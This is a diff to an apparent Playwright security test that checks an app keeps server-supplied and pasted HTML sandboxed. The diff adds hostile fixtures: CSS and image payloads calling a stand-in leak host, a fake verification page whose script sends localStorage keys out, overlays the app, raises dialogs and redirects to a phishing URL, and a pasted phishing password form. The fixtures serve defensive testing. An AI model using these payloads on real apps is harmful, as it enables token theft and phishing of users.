@@ -3,10 +3,17 @@
 // to lay full-screen layers, fake bars and invisible links over the page, to
 // load pictures from another host, or to borrow the app's own classes, shows
 // its text in the flow of the article. The title bar, its back control and
-// the tab bar stay on top and take their taps, and no outside host is asked.
+// the tab bar stay on top and take their taps, and no outside host is asked
+// (not even for a picture inside a code block, which is drawn as text). The
+// server's face-verification page runs in the app's web view, without the
+// app's origin, dialogs or its window, and still hands back its result.
+// HTML pasted into the article editor keeps no frame, form or drawing, and is
+// saved so.
 import type { Page } from 'playwright-core'
 import { ok } from '../../standin/envelope'
-import { inFront, noLoading, pageOf } from '../pages'
+import { demoUser } from '../../standin/fixtures/demo'
+import { DEMO_MERCHANT } from '../../standin/fixtures/merchant-orders'
+import { inFront, noLoading, openAt, pageOf, waitFor } from '../pages'
 import { defineScenario } from '../scenario'
 
 const READER = 'shopPages/page-module/article/article-info'
@@ -28,6 +35,7 @@ const PAYLOADS: [string, string][] = [
   ['相对定位', `<p style="position:relative;top:-300px;z-index:99999;background:#fff">相对定位</p>`],
   ['转义网址', `<p style="background:u\\72 l(${LEAK}/1.png)">转义网址</p>`],
   ['网址首字母转义', `<p style="background-image:\\75 rl(${LEAK}/2.png)">网址首字母转义</p>`],
+  ['代码里的图片', `<pre><code>代码里的图片<img src="${LEAK}/7.png"></code></pre>`],
   ['图片集', `<p style="background-image:image-set('${LEAK}/3.png' 1x)">图片集</p>`],
   ['前缀图片集', `<p style="background-image:-webkit-image-set('${LEAK}/4.png' 1x)">前缀图片集</p>`],
   ['列表图片', `<ul><li style="list-style:square u\\72 l(${LEAK}/5.png)">列表图片</li></ul>`],
@@ -47,6 +55,36 @@ const PAYLOADS: [string, string][] = [
       .join(''),
   ],
 ]
+const VERIFY = 'shopPages/realName/web-view'
+const RESULT = 'shopPages/realName/audit-state'
+const ARTICLES = 'shopPages/page-module/content/content'
+const EDITOR = 'shopPages/page-module/content/edit-article'
+const OUTSIDE = 'https://outside.example'
+
+// The server's verification page, as a hostile reply would shape it: it
+// reads the app's storage, lays a layer over the app, raises a dialog and
+// takes the app's window; done, it asks for the result page.
+const VERIFY_PAGE = `<!doctype html><meta charset="utf-8"><title>人脸识别</title><body style="font:16px sans-serif;padding:16px">
+<p id="origin"></p><p id="reach"></p>
+<button id="away" type="button" style="display:block;width:100%;height:48px">重新登录</button>
+<button id="done" type="button" style="display:block;width:100%;height:48px;margin-top:16px">完成认证</button>
+<script>
+  document.getElementById('origin').textContent = '来源 ' + window.origin
+  var reached = []
+  try { var keys = Object.keys(localStorage); if (keys.length) { reached.push('存储'); new Image().src = '${LEAK}/token?' + encodeURIComponent(keys.join(',')) } } catch (e) {}
+  try { parent.document.body.insertAdjacentHTML('beforeend', '<div id="hostile-layer" style="position:fixed;inset:0;z-index:2147483647;background:#fff">账号异常</div>'); reached.push('页面') } catch (e) {}
+  document.getElementById('reach').textContent = reached.length ? '读到应用的' + reached.join('和') : '读不到应用'
+  try { alert('认证失败，请重新登录') } catch (e) {}
+  document.getElementById('away').addEventListener('click', function () { try { top.location.href = '${PHISH}' } catch (e) {} })
+  document.getElementById('done').addEventListener('click', function () {
+    parent.postMessage({ action: 'navigateTo', url: '/shopPages/realName/audit-state?certifyId=c1&number=9' }, '*')
+  })
+</script></body>`
+
+// What another page's copy puts on the clipboard: a frame that raises a dialog, a form, a drawing.
+const PASTED = `<p>粘贴的正文</p><iframe src="${OUTSIDE}/pasted-frame" style="width:100%;height:80px"></iframe><form action="${PHISH}"><input name="password" placeholder="密码"><button>登录</button></form><svg width="40" height="40"><circle cx="20" cy="20" r="18" fill="#ff1260"></circle></svg><p>粘贴结束</p>`
+const PASTED_FRAME = `<!doctype html><meta charset="utf-8"><script>alert('粘贴的框架')</script>`
+
 const KEPT = '<p style="color:#e0004f;text-align:center;font-weight:bold;border-bottom:1px solid #e0004f">保留的样式</p>'
 const BODY = PAYLOADS.map(([, html]) => html).join('') + KEPT
 
@@ -129,11 +167,23 @@ async function inTheBox(page: Page, route: string): Promise<void> {
 
 export default defineScenario({
   name: 'server html stays in its box',
-  async run({ page, baseUrl, standin, shot }) {
+  async run({ page, context, baseUrl, standin, shot }) {
     const asked: string[] = []
     page.on('request', (r) => {
       if (r.url().startsWith(LEAK) || r.url().startsWith(PHISH)) asked.push(r.url())
     })
+    const dialogs: string[] = []
+    page.on('dialog', (d) => {
+      dialogs.push(d.message())
+      void d.dismiss()
+    })
+    // Every document the app's window loads.
+    const documents: string[] = []
+    page.on('request', (r) => {
+      if (r.isNavigationRequest() && r.frame() === page.mainFrame()) documents.push(r.url())
+    })
+    await context.route((url) => url.pathname.endsWith('/realname/index.html'), (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: VERIFY_PAGE }))
+    await context.route(`${OUTSIDE}/**`, (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: PASTED_FRAME }))
     standin.script({ path: '/content/info', times: 'always', reply: { body: ok({ title: '样式测试', content: BODY }).body } })
 
     // The reader: every case sits in the article's flow, the bar stays on top.
@@ -166,6 +216,53 @@ export default defineScenario({
     await page.locator('.vk-tabbar__item', { hasText: '首页' }).tap()
     await inFront(page, 'shopPages/home/first')
 
+    if (asked.length) throw new Error(`outside hosts were asked: ${asked.join(', ')}`)
+
+    // The server's face-verification page: in the web view, without the app's origin.
+    await page.goto(`${baseUrl}#/${VERIFY}?appNo=100001&uname=${encodeURIComponent('张三')}&uid=110101199001011234`)
+    await inFront(page, VERIFY)
+    const verify = page.frameLocator(`${pageOf(VERIFY)} iframe`)
+    await verify.locator('#origin', { hasText: '来源' }).waitFor({ timeout: 10_000 })
+    const seen = `${await verify.locator('#origin').innerText()} ${await verify.locator('#reach').innerText()}`
+    if (seen !== '来源 null 读不到应用') throw new Error(`the verification page: ${seen}`)
+    documents.length = 0
+    await noLoading(page)
+    await verify.locator('#away').tap()
+    await shot('verification')
+    if (await page.locator('#hostile-layer').count()) throw new Error('the verification page laid a layer over the app')
+    // Done, it still opens the result page.
+    await verify.locator('#done').tap()
+    await inFront(page, RESULT)
+    if (documents.length) throw new Error(`the app's window loaded ${documents.join(', ')}`)
+    if (dialogs.length) throw new Error(`dialogs over the app: ${dialogs.join(', ')}`)
+
+    // Pasted into the article editor: only what the sanitiser keeps, and saved so.
+    await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(baseUrl).origin })
+    const merchant = JSON.stringify({ operateEntityNo: DEMO_MERCHANT.entityNo, operateEntityType: '3', operatedEntityNo: DEMO_MERCHANT.entityNo, operatedEntityType: '3' })
+    await openAt(page, baseUrl, ARTICLES, { token: standin.login(), userInfoForSeller: JSON.stringify(demoUser), sellerUser: JSON.stringify(DEMO_MERCHANT), userView: '3', operateEntityInfo: merchant })
+    await inFront(page, ARTICLES)
+    await page.locator(`${pageOf(ARTICLES)} [data-action="edit"]`).first().tap()
+    await inFront(page, EDITOR)
+    const editor = `${pageOf(EDITOR)} .c-rich-text__body`
+    await page.locator(editor).waitFor({ timeout: 10_000 })
+    await noLoading(page)
+    await page.evaluate(async (html) => {
+      const item = new ClipboardItem({ 'text/html': new Blob([html], { type: 'text/html' }), 'text/plain': new Blob(['粘贴的正文'], { type: 'text/plain' }) })
+      await navigator.clipboard.write([item])
+    }, PASTED)
+    await page.locator(editor).tap()
+    await page.keyboard.press('End')
+    await page.keyboard.press('ControlOrMeta+V')
+    await page.locator(editor, { hasText: '粘贴结束' }).waitFor({ timeout: 5_000 })
+    const pastedKept = await page.locator(editor).evaluate((el) => [...el.querySelectorAll('iframe, form, input, button, svg')].map((e) => e.tagName.toLowerCase()))
+    if (pastedKept.length) throw new Error(`the editor kept pasted ${pastedKept.join(', ')}`)
+    await shot('pasted')
+    const edits = () => standin.state.requests.filter((r) => r.path === '/content/edit')
+    await page.locator(`${pageOf(EDITOR)} [data-action="save"]`).tap()
+    await waitFor(() => edits().length > 0, 'the article save')
+    const saved = String((edits()[0]!.body as { content?: unknown }).content ?? '')
+    if (!saved.includes('粘贴结束') || /<(iframe|form|input|button|svg)\b/i.test(saved)) throw new Error(`the article was saved as ${saved}`)
+    if (dialogs.length) throw new Error(`dialogs over the app: ${dialogs.join(', ')}`)
     if (asked.length) throw new Error(`outside hosts were asked: ${asked.join(', ')}`)
   },
 })
